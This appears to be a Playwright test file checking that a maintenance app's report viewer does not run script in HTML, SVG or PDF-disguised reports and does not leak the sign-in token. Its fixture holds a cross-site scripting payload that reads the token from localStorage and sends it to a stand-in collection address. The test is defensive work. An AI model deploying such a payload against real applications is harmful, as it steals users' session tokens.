/*
 * Checks that a report made of markup with a script can neither run that script nor get at the
 * sign-in token. One test is generated per entry in reports, and it intercepts the collecting
 * address, the GraphQL export and the report file before it signs in. It then opens the report of
 * a finished task, checks the viewer against the entry's shown flag, and ends by making sure that
 * neither the request nor the window property has come about.
 */
import { STANDIN, expect, expectRoute, openRoute, shot, test, topPage } from './fixtures'

const DETAILS = '/pages/index/routinemaintenance/operate/details'
const HOSTILE = `${STANDIN}/hostile/report.pdf`
const APP = 'http://127.0.0.1:7300'

// What a hostile report tries: read the token, hand it to the app's window and send it away.
const STEAL = `
  const token = localStorage.getItem('token')
  try { top.stolen = token } catch (e) {}
  fetch('${APP}/stolen?token=' + encodeURIComponent(token))
`

/**
 * shown tells whether the viewer is expected to open. The first and third entries share the type
 * text/html, but the third starts with %PDF-1.4, so it is the leading text and not the declared
 * type that gets it into the PDF embed. Its script must still not run.
 */
const reports = [
  {
    name: 'a page of markup',
    contentType: 'text/html',
    body: `<!doctype html><html><body><script>${STEAL}</script></body></html>`,
    shown: false,
  },
  {
    name: 'an SVG picture',
    contentType: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${STEAL}]]></script></svg>`,
    shown: false,
  },
  {
    name: 'markup behind a PDF mark',
    contentType: 'text/html',
    body: `%PDF-1.4\n<html><body><script>${STEAL}</script></body></html>`,
    shown: true,
  },
]

test.describe('a finished task whose report address answers something else than a PDF', () => {
  for (const report of reports) {
    test(`${report.name} runs nothing and reads no token`, async ({ app }) => {
      const stolen: string[] = []
      // A hit is answered here with 204 and its full address is kept, so a failing test shows what
      // was sent.
      await app.route(`${APP}/stolen**`, async (route) => {
        stolen.push(route.request().url())
        await route.fulfill({ status: 204 })
      })
      // the server exports the report to the hostile address, which answers the report
      await app.route('**/graphql', async (route) => {
        // postData is null for a request without a body, hence the empty string. Requests other
        // than the export fall back to their usual handling, so signing in and loading the task
        // still work.
        if (!(route.request().postData() ?? '').includes('exportReport')) return route.fallback()
        const response = await route.fetch()
        await route.fulfill({ response, json: { data: { exportReport: HOSTILE } } })
      })
      // The open allow-origin header keeps a cross-origin block from ending the download early,
      // before the report's content has been looked at.
      await app.route(HOSTILE, (route) =>
        route.fulfill({
          status: 200,
          contentType: report.contentType,
          headers: { 'access-control-allow-origin': '*' },
          body: report.body,
        }),
      )
      const logged: string[] = []
      // Console messages are not replayed to a late listener, so this is set up before the report
      // is opened.
      app.on('console', (message) => logged.push(message.text()))

      // signed in with the password remembered, as a user keeping it on the phone would
      const login = topPage(app, '/pages/login/login')
      await login.getByPlaceholder('请输入手机号').fill('13800000002')
      await login.getByPlaceholder('请输入密码').fill('Varnola@2026')
      await login.getByText('记住密码').click()
      await login.locator('[data-test="agree"]').click()
      await login.getByRole('button', { name: '登录', exact: true }).click()
      await expectRoute(app, '/pages/index/index')

      await openRoute(app, `${DETAILS}?id=17&taskStatus=FINISHED&businessOwnerId=OW330108001`)
      const details = topPage(app, DETAILS)
      await details.getByRole('button', { name: '查看报告', exact: true }).click()
      const viewer = app.getByRole('dialog', { name: '文档' })
      if (report.shown) {
        await expect(viewer).toBeVisible()
        await expect(viewer.locator('embed[type="application/pdf"]')).toHaveCount(1)
      } else {
        // the download's failure path: a log line, no message, nothing opened
        await expect.poll(() => logged.some((line) => line.includes('打开文档失败'))).toBe(true)
        // A viewer that has not opened yet is hidden too, so waiting for the log line first is
        // what gives these two checks their meaning.
        await expect(viewer).toBeHidden()
        await expect(app.locator('.van-toast')).toBeHidden()
      }
      // A script would need a moment to run and send its request; an empty list checked at once
      // would prove little.
      await app.waitForTimeout(1000)
      await shot(app, 'after the report')
      expect(stolen).toEqual([])
      // The script writes to top, so the property would turn up on the app's own window.
      expect(await app.evaluate(() => (window as { stolen?: unknown }).stolen)).toBeUndefined()
      await expectRoute(app, DETAILS)
    })
  }
})
